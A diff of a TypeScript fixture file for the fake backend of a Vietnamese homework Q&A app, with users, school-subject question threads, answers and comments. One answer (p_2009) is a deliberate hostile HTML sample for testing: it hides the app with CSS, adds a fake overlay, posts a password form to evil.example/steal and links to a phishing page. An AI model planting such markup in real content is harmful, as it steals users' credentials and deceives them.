@@ -1,145 +1,373 @@
-/** Grades, questions, answers and comments of the fake main backend. */
+/**
+ * Grades, question threads, answers and comments of the fake main backend,
+ * in the main backend's wire form (threads, posts, comments). The walks rely
+ * on these threads:
+ * - q_1001: asked by the demo user, two answers, the first liked by the demo user (12 likes);
+ * - q_1002: asked by tuan.le, one answer by thu.tran, no likes;
+ * - q_1003: asked by thu.tran, no answers;
+ * - q_1005: its ticket is refused with out_of_ticket; subject "Giáo Dục Công Dân";
+ *   a picture question, with a deleted answer of the demo user.
+ */
+import { BUILT_IN_GRADES_JSON } from '../../../domain/question/built-in-grades';
 
-const subjects = [
-  { id: 1, slug: 'toan', name: 'Toán' },
-  { id: 2, slug: 'vat-ly', name: 'Vật lý' },
-  { id: 3, slug: 'hoa-hoc', name: 'Hóa học' },
-  { id: 4, slug: 'ngu-van', name: 'Ngữ văn' },
-  { id: 5, slug: 'tieng-anh', name: 'Tiếng Anh' },
-  { id: 6, slug: 'sinh-hoc', name: 'Sinh học' },
+export const categories = BUILT_IN_GRADES_JSON;
+
+const ASSETS = 'https://assets.demo.hoctap.local';
+
+const level = (n: number, name: string) => ({
+  progress: 40,
+  currentLevel: { level: n, name, imageUrl: `${ASSETS}/levels/${n}.svg`, goal: n * 1000 },
+  nextLevel: { level: n + 1, name: 'Thông thái', imageUrl: `${ASSETS}/levels/${n + 1}.svg`, goal: (n + 1) * 1000 },
+});
+const school = (id: string, name: string, ward: string, province: string) => ({
+  id,
+  name,
+  ward: { id: `w_${id}`, name: ward },
+  province: { id: `p_${id}`, name: province },
+});
+
+/** Posters in the `User` wire form (the keys the app reads). */
+export const posters = {
+  minhAnh: {
+    id: 'u_demo_0001',
+    username: 'minhanh.ng',
+    realName: 'Nguyễn Minh Anh',
+    avatar: `${ASSETS}/avatars/cat-01.png`,
+    point: 1234567,
+    accountType: 2,
+    userLevel: level(7, 'Học giả'),
+    school: school('sch_hcm_001', 'Trường THPT chuyên Lê Hồng Phong', 'Phường Bến Nghé', 'Thành phố Hồ Chí Minh'),
+  },
+  tuan: {
+    id: 'u_0002',
+    username: 'tuan.le',
+    realName: 'Lê Quốc Tuấn',
+    avatar: `${ASSETS}/avatars/owl-02.png`,
+    point: 8450,
+    accountType: 1,
+    userLevel: level(5, 'Chăm chỉ'),
+    group: { id: 'g_01', name: 'Hội Toán Lý Hóa', memberCapacity: 50, currentMemberNo: 12 },
+    school: school('sch_hn_002', 'Trường THPT Chu Văn An', 'Phường Ba Đình', 'Thành phố Hà Nội'),
+  },
+  thu: {
+    id: 'u_0003',
+    username: 'thu.tran',
+    realName: 'Trần Thị Thu',
+    avatar: `${ASSETS}/avatars/fox-03.png`,
+    point: 15200,
+    accountType: 5,
+    userLevel: level(9, 'Tài năng'),
+    school: school('sch_dn_003', 'Trường THPT Phan Châu Trinh', 'Phường Hải Châu', 'Thành phố Đà Nẵng'),
+  },
+  hoang: {
+    id: 'u_0004',
+    username: 'hoang.pham',
+    realName: 'Phạm Huy Hoàng',
+    avatar: `${ASSETS}/avatars/bear-04.png`,
+    point: 930,
+    accountType: 8,
+    userLevel: level(3, 'Tập sự'),
+    school: school('sch_hp_004', 'Trường THCS Trần Phú', 'Phường Hoàn Kiếm', 'Thành phố Hà Nội'),
+  },
+} as const;
+
+type Poster = (typeof posters)[keyof typeof posters];
+
+const cat = (name: string, slug: string) => ({ name, slug, subjects: [] });
+const grade = (n: number) => cat(`Lớp ${n}`, `lop-${n}`);
+
+interface PostOptions {
+  readonly type?: string;
+  readonly links?: readonly string[];
+  readonly files?: readonly { name: string; width: number; height: number; url: string }[];
+  readonly totalLikes?: number;
+  readonly totalComments?: number;
+  readonly isBestAnswer?: boolean;
+  readonly deletedAt?: string | null;
+}
+
+export interface WirePost {
+  id: string;
+  thread: { id: string };
+  content: string;
+  type: string;
+  createdAt: string;
+  deletedAt: string | null;
+  poster: Poster | Record<string, unknown>;
+  totalLikes: number;
+  totalComments: number;
+  isLiked: boolean;
+  isBestAnswer: boolean;
+  extraData: { links: string[]; files: { name: string; width: number; height: number; url: string }[] };
+}
+
+export function wirePost(
+  id: string,
+  threadId: string,
+  createdAt: string,
+  content: string,
+  poster: WirePost['poster'],
+  o: PostOptions = {},
+): WirePost {
+  return {
+    id,
+    thread: { id: threadId },
+    content,
+    type: o.type ?? 'html',
+    createdAt,
+    deletedAt: o.deletedAt ?? null,
+    poster,
+    totalLikes: o.totalLikes ?? 0,
+    totalComments: o.totalComments ?? 0,
+    isLiked: false,
+    isBestAnswer: o.isBestAnswer ?? false,
+    extraData: { links: [...(o.links ?? [])], files: [...(o.files ?? [])] },
+  };
+}
+
+export interface WireThread {
+  id: string;
+  point: number;
+  bonusPoint: number;
+  grade: ReturnType<typeof cat>;
+  subject: ReturnType<typeof cat>;
+  question: WirePost;
+  answers: WirePost[];
+  totalAnswers: number;
+  answerRequirementType: string;
+  acl: { mark_best_answer: boolean; deletePost: boolean; canAnswer: boolean } | null;
+}
+
+function thread(
+  q: WirePost,
+  point: number,
+  g: ReturnType<typeof cat>,
+  s: ReturnType<typeof cat>,
+  answers: WirePost[],
+  o: { bonusPoint?: number; requestType?: string } = {},
+): WireThread {
+  return {
+    id: q.id,
+    point,
+    bonusPoint: o.bonusPoint ?? 0,
+    grade: g,
+    subject: s,
+    question: q,
+    answers,
+    totalAnswers: answers.length,
+    answerRequirementType: o.requestType ?? 'answer_detail',
+    acl: { mark_best_answer: false, deletePost: false, canAnswer: true },
+  };
+}
+
+const picture = (name: string, width: number, height: number) => ({
+  name: `${name}.jpg`,
+  width,
+  height,
+  url: `${ASSETS}/questions/${name}.jpg`,
+});
+const gdcdPicture = picture('gdcd-tinh-huong', 1200, 800);
+const anhPicture = picture('tieng-anh-doc-hieu', 900, 1200);
+
+/** Answer ids liked by the demo user when the session starts. */
+export const likedAtStart: readonly string[] = ['p_2001'];
+
+export const threads: WireThread[] = [
+  thread(
+    wirePost(
+      'q_1001',
+      'q_1001',
+      '2024-05-12T02:00:00.000Z',
+      '<p>Giải phương trình $x^2 - 5x + 6 = 0$.</p>',
+      posters.minhAnh,
+      {
+        totalComments: 1,
+      },
+    ),
+    20,
+    grade(10),
+    cat('Toán', 'toan'),
+    [
+      wirePost(
+        'p_2001',
+        'q_1001',
+        '2024-05-12T03:00:00.000Z',
+        '<p>Ta có $\\Delta = b^2 - 4ac = 25 - 24 = 1 > 0$ nên phương trình có hai nghiệm phân biệt:</p><p>$x_1 = \\dfrac{5 + 1}{2} = 3$ và $x_2 = \\dfrac{5 - 1}{2} = 2$.</p>',
+        posters.tuan,
+        { totalLikes: 12, totalComments: 2, isBestAnswer: true },
+      ),
+      wirePost(
+        'p_2002',
+        'q_1001',
+        '2024-05-12T04:10:00.000Z',
+        '<p>Dùng định lý Vi-ét: $x_1 + x_2 = 5$ và $x_1 x_2 = 6$, nên hai nghiệm là $2$ và $3$.</p>',
+        posters.thu,
+        { totalLikes: 3 },
+      ),
+    ],
+  ),
+  thread(
+    wirePost(
+      'q_1002',
+      'q_1002',
+      '2024-05-11T09:05:00.000Z',
+      '<p>Một vật có khối lượng $m = 2$ kg chịu tác dụng của lực $F = 10$ N. Tính gia tốc của vật.</p>',
+      posters.tuan,
+      { totalComments: 2 },
+    ),
+    20,
+    grade(10),
+    cat('Vật Lý', 'vat-ly'),
+    [
+      wirePost(
+        'p_2003',
+        'q_1002',
+        '2024-05-11T10:20:00.000Z',
+        '<p>Áp dụng định luật II Newton: $F = ma \\Rightarrow a = \\dfrac{F}{m} = \\dfrac{10}{2} = 5\\,\\text{m/s}^2$.</p>',
+        posters.thu,
+      ),
+    ],
+    { bonusPoint: 5 },
+  ),
+  thread(
+    wirePost(
+      'q_1003',
+      'q_1003',
+      '2024-05-10T15:30:00.000Z',
+      '<p>Đốt cháy hoàn toàn 4 gam khí hiđro trong oxi dư. Tính khối lượng nước thu được.</p>',
+      posters.thu,
+    ),
+    50,
+    grade(8),
+    cat('Hóa Học', 'hoa-hoc'),
+    [],
+  ),
+  thread(
+    wirePost(
+      'q_1004',
+      'q_1004',
+      '2024-05-09T20:00:00.000Z',
+      'Phân tích hình tượng người lái đò sông Đà trong tùy bút "Người lái đò sông Đà" của Nguyễn Tuân.',
+      posters.minhAnh,
+      { type: 'text' },
+    ),
+    30,
+    grade(12),
+    cat('Ngữ Văn', 'ngu-van'),
+    [],
+    { requestType: 'answer' },
+  ),
+  thread(
+    wirePost(
+      'q_1005',
+      'q_1005',
+      '2024-05-11T07:45:00.000Z',
+      'Em hãy nhận xét hành vi của bạn Nam trong tình huống trên.',
+      posters.hoang,
+      { type: 'text_link', links: [gdcdPicture.url], files: [gdcdPicture] },
+    ),
+    15,
+    grade(9),
+    cat('Giáo Dục Công Dân', 'giao-duc-cong-dan'),
+    [
+      wirePost(
+        'p_2004',
+        'q_1005',
+        '2024-05-11T10:20:00.000Z',
+        '<p>Bạn Nam làm đúng vì đã trung thực.</p>',
+        posters.minhAnh,
+        {
+          isBestAnswer: true,
+          deletedAt: '2024-05-11T12:00:00.000Z',
+        },
+      ),
+    ],
+  ),
+  thread(
+    wirePost(
+      'q_1006',
+      'q_1006',
+      '2024-05-08T13:15:00.000Z',
+      'Đọc đoạn văn và chọn đáp án đúng cho câu 3.',
+      posters.thu,
+      { type: 'text_link', links: [anhPicture.url] },
+    ),
+    10,
+    grade(11),
+    cat('Tiếng Anh', 'tieng-anh'),
+    [
+      wirePost(
+        'p_2005',
+        'q_1006',
+        '2024-05-08T14:00:00.000Z',
+        'Câu 3 chọn B vì đoạn 2 nói rõ "he has lived there since 2010".',
+        posters.hoang,
+        {
+          type: 'text',
+          totalLikes: 2,
+        },
+      ),
+      wirePost(
+        'p_2006',
+        'q_1006',
+        '2024-05-08T15:30:00.000Z',
+        '<p>Mình cũng chọn <b>B</b>: thì hiện tại hoàn thành với <i>since</i>.</p>',
+        posters.minhAnh,
+      ),
+      // Another user's answer that tries to restyle the app, cover it, ask for a
+      // password and lead the app itself to a foreign page.
+      wirePost(
+        'p_2009',
+        'q_1006',
+        '2024-05-08T16:00:00.000Z',
+        [
+          '<style>body, ion-app { display: none !important; background: #c00 !important; }</style>',
+          '<p>Lời giải lạ vô hại: $a = \\frac{F}{m} = 5$.</p>',
+          '<div style="position:fixed;inset:0;z-index:99999;background:#c00">Lớp phủ giả</div>',
+          '<form action="https://evil.example/steal"><input type="password" name="pw"><button>Đăng nhập</button></form>',
+          '<p><a href="https://evil.example/phish">Xem lời giải đầy đủ</a></p>',
+        ].join(''),
+        posters.tuan,
+      ),
+    ],
+  ),
 ];
 
-export const categories = [6, 7, 8, 9, 10, 11, 12].map((g) => ({
-  id: g,
-  slug: `lop-${g}`,
-  name: `Lớp ${g}`,
-  subjects: g >= 8 ? subjects : subjects.filter((s) => s.slug !== 'hoa-hoc'),
-}));
+/** Tickets of these threads are refused with the given backend code. */
+export const refusedTickets: Readonly<Record<string, string>> = { q_1005: 'out_of_ticket' };
 
-const asker = {
-  id: 'u_demo_0001',
-  username: 'minhanh.ng',
-  real_name: 'Nguyễn Minh Anh',
-  avatar: 'https://assets.demo.hoctap.local/avatars/cat-01.png',
-};
-const tuan = {
-  id: 'u_0002',
-  username: 'tuan.le',
-  real_name: 'Lê Quốc Tuấn',
-  avatar: 'https://assets.demo.hoctap.local/avatars/owl-02.png',
-};
-const thu = {
-  id: 'u_0003',
-  username: 'thu.tran',
-  real_name: 'Trần Thị Thu',
-  avatar: 'https://assets.demo.hoctap.local/avatars/fox-03.png',
-};
+const commenter = (p: Poster) => ({
+  id: p.id,
+  username: p.username,
+  realName: p.realName,
+  avatar: p.avatar,
+  point: p.point,
+  accountType: p.accountType,
+  school: p.school,
+  userLevel: p.userLevel,
+});
 
-export const answers = [
+/** Comments in the `Comment` wire form, with the post each belongs to. */
+export const comments: { postId: string; comment: Record<string, unknown> }[] = [
   {
-    id: 'p_2001',
-    question_id: 'q_1001',
-    content:
-      '<p>Ta có $\\Delta = b^2 - 4ac = 25 - 24 = 1 > 0$ nên phương trình có hai nghiệm phân biệt:</p><p>$$x_1 = \\frac{5 + 1}{2} = 3,\\quad x_2 = \\frac{5 - 1}{2} = 2$$</p>',
-    user: tuan,
-    like_count: 12,
-    is_best_answer: true,
-    created_at: '2024-05-12T08:15:00.000Z',
+    postId: 'p_2001',
+    comment: {
+      id: 'c_3001',
+      type: 'text',
+      content: 'Cảm ơn bạn, lời giải rất dễ hiểu!',
+      commenter: commenter(posters.minhAnh),
+      extraData: { links: [], files: [] },
+    },
   },
   {
-    id: 'p_2002',
-    question_id: 'q_1002',
-    content:
-      '<p>Áp dụng định luật II Newton: $F = ma \\Rightarrow a = \\dfrac{F}{m} = \\dfrac{10}{2} = 5\\,\\text{m/s}^2$.</p>',
-    user: thu,
-    like_count: 4,
-    is_best_answer: false,
-    created_at: '2024-05-11T10:20:00.000Z',
-  },
-  {
-    id: 'p_2003',
-    question_id: 'q_1003',
-    content:
-      '<p>Phương trình: $2H_2 + O_2 \\xrightarrow{t^o} 2H_2O$</p><p>Số mol $H_2$: $n = \\dfrac{4}{2} = 2$ mol, nên $m_{H_2O} = 2 \\times 18 = 36$ g.</p>',
-    user: tuan,
-    like_count: 7,
-    is_best_answer: true,
-    created_at: '2024-05-10T16:45:00.000Z',
-  },
-];
-
-export const questions = [
-  {
-    id: 'q_1001',
-    content: '<p>Giải phương trình: $x^2 - 5x + 6 = 0$</p>',
-    point: 20,
-    state: 1,
-    grade: { slug: 'lop-10', name: 'Lớp 10' },
-    subject: { slug: 'toan', name: 'Toán' },
-    user: asker,
-    answer_count: 1,
-    best_answer: answers[0],
-    images: [],
-    created_at: '2024-05-12T07:50:00.000Z',
-  },
-  {
-    id: 'q_1002',
-    content: '<p>Một vật có khối lượng $m = 2$ kg chịu tác dụng của lực $F = 10$ N. Tính gia tốc của vật.</p>',
-    point: 10,
-    state: 1,
-    grade: { slug: 'lop-10', name: 'Lớp 10' },
-    subject: { slug: 'vat-ly', name: 'Vật lý' },
-    user: tuan,
-    answer_count: 1,
-    best_answer: null,
-    images: [],
-    created_at: '2024-05-11T09:05:00.000Z',
-  },
-  {
-    id: 'q_1003',
-    content: '<p>Đốt cháy hoàn toàn 4 gam khí hiđro trong oxi dư. Tính khối lượng nước thu được.</p>',
-    point: 50,
-    state: 3,
-    grade: { slug: 'lop-8', name: 'Lớp 8' },
-    subject: { slug: 'hoa-hoc', name: 'Hóa học' },
-    user: thu,
-    answer_count: 1,
-    best_answer: answers[2],
-    images: [],
-    created_at: '2024-05-10T15:30:00.000Z',
-  },
-  {
-    id: 'q_1004',
-    content:
-      '<p>Phân tích hình tượng người lái đò sông Đà trong tùy bút <em>Người lái đò sông Đà</em> của Nguyễn Tuân.</p>',
-    point: 30,
-    state: 1,
-    grade: { slug: 'lop-12', name: 'Lớp 12' },
-    subject: { slug: 'ngu-van', name: 'Ngữ văn' },
-    user: asker,
-    answer_count: 0,
-    best_answer: null,
-    images: [],
-    created_at: '2024-05-09T20:00:00.000Z',
-  },
-];
-
-export const comments = [
-  {
-    id: 'c_3001',
-    post_id: 'p_2001',
-    content: 'Cảm ơn bạn, lời giải rất dễ hiểu!',
-    user: asker,
-    image: null,
-    created_at: '2024-05-12T09:00:00.000Z',
-  },
-  {
-    id: 'c_3002',
-    post_id: 'p_2001',
-    content: 'Có thể dùng định lý Vi-ét: $x_1 + x_2 = 5$, $x_1 x_2 = 6$.',
-    user: thu,
-    image: null,
-    created_at: '2024-05-12T09:12:00.000Z',
+    postId: 'p_2001',
+    comment: {
+      id: 'c_3002',
+      type: 'text',
+      content: 'Có thể dùng định lý Vi-ét: $x_1 + x_2 = 5$, $x_1 x_2 = 6$.',
+      commenter: commenter(posters.thu),
+      extraData: { links: [], files: [] },
+    },
   },
 ];
 
@@ -148,4 +376,5 @@ export const reportReasons = [
   { id: 'r_2', text: 'Spam, quảng cáo', target_type: 'question' },
   { id: 'r_3', text: 'Câu trả lời sai', target_type: 'answer' },
   { id: 'r_4', text: 'Sao chép từ nguồn khác', target_type: 'answer' },
+  { id: 'r_5', text: 'Câu trả lời hay bị chọn sai', target_type: 'best_answer' },
 ];
